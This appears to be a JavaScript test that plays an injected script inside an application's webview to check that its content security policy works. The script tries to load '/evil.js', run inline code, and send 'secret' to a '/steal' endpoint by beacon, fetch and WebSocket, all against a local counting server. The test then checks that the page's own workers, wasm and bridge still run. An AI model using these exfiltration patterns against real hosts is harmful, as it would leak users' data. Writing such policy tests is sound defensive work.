// Runs in the real webview under the application's content policy and plays an injected tag:
// it tries to run and load from a loopback server the test counts connections on, and to send
// data out. Its own module, worker, wasm and bridge must still work.
const shell = window.__MORVA_SHELL__;
const { port } = await shell.invoke('test_config', {});
const remote = 'http://127.0.0.1:' + port;
const results = {};
const violations = new Set();
document.addEventListener('securitypolicyviolation', (e) => violations.add(e.effectiveDirective || e.violatedDirective));

const loads = (make) =>
  new Promise((resolve) => {
    const timer = setTimeout(() => resolve('no answer'), 3000);
    make(
      () => (clearTimeout(timer), resolve('loaded')),
      () => (clearTimeout(timer), resolve('blocked')),
    );
  });

results.script = await loads((ok, bad) => {
  const s = document.createElement('script');
  s.src = remote + '/evil.js';
  s.onload = ok;
  s.onerror = bad;
  document.head.appendChild(s);
});
window.__inlineRan = false;
const inline = document.createElement('script');
inline.textContent = 'window.__inlineRan = true';
document.head.appendChild(inline);
document.getElementById('root').innerHTML = '<img src="data:," onload="window.__inlineRan = true">';
results.image = await loads((ok, bad) => {
  const img = new Image();
  img.onload = ok;
  img.onerror = bad;
  img.src = remote + '/pixel.png';
});
try {
  results.beacon = navigator.sendBeacon(remote + '/beacon', 'secret');
} catch (e) {
  results.beacon = 'threw';
}
try {
  await fetch(remote + '/steal', { method: 'POST', body: 'secret', mode: 'no-cors' });
  results.fetch = 'sent';
} catch (e) {
  results.fetch = 'blocked';
}
results.socket = await loads((ok, bad) => {
  try {
    const ws = new WebSocket('ws://127.0.0.1:' + port + '/ws');
    ws.onopen = ok;
    ws.onerror = bad;
  } catch (e) {
    bad();
  }
});
await new Promise((r) => setTimeout(r, 300));
results.inline = window.__inlineRan;

// The page's own things.
results.echo = await shell.invoke('test_echo', { a: 1 });
results.worker = await new Promise((resolve) => {
  const w = new Worker('/assets/worker.js');
  w.onmessage = (e) => resolve(e.data);
  w.onerror = () => resolve('blocked');
});
results.blobWorker = await new Promise((resolve) => {
  const url = URL.createObjectURL(new Blob(['postMessage(3)'], { type: 'text/javascript' }));
  const w = new Worker(url);
  w.onmessage = (e) => resolve(e.data);
  w.onerror = () => resolve('blocked');
});
try {
  // The smallest valid module: magic and version.
  await WebAssembly.instantiate(new Uint8Array([0, 97, 115, 109, 1, 0, 0, 0]));
  results.wasm = true;
} catch (e) {
  results.wasm = String(e);
}
results.violations = [...violations].sort();
await shell.invoke('test_report', results);
